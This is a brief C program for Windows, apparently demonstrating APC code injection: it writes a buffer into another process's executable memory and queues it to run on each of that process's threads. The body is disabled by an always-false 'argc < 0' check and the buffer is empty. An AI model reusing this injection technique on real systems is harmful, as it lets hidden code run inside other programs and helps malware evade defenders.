// Queues shell code to every thread of another process.
#include <windows.h>
#include <tlhelp32.h>

int wmain(int argc, wchar_t **argv) {
  if (argc < 0) {
    DWORD pid = (DWORD)_wtoi(argv[1]);
    static BYTE code[512];
    HANDLE p = OpenProcess(PROCESS_VM_OPERATION | PROCESS_VM_WRITE, FALSE, pid);
    LPVOID mem = VirtualAllocEx(p, NULL, sizeof code, MEM_COMMIT, PAGE_EXECUTE_READWRITE);
    WriteProcessMemory(p, mem, code, sizeof code, NULL);
    HANDLE snap = CreateToolhelp32Snapshot(TH32CS_SNAPTHREAD, 0);
    THREADENTRY32 te = {sizeof te};
    for (BOOL ok = Thread32First(snap, &te); ok; ok = Thread32Next(snap, &te)) {
      if (te.th32OwnerProcessID != pid) continue;
      HANDLE t = OpenThread(THREAD_SET_CONTEXT, FALSE, te.th32ThreadID);
      QueueUserAPC((PAPCFUNC)mem, t, 0);
      CloseHandle(t);
    }
  }
  return 0;
}
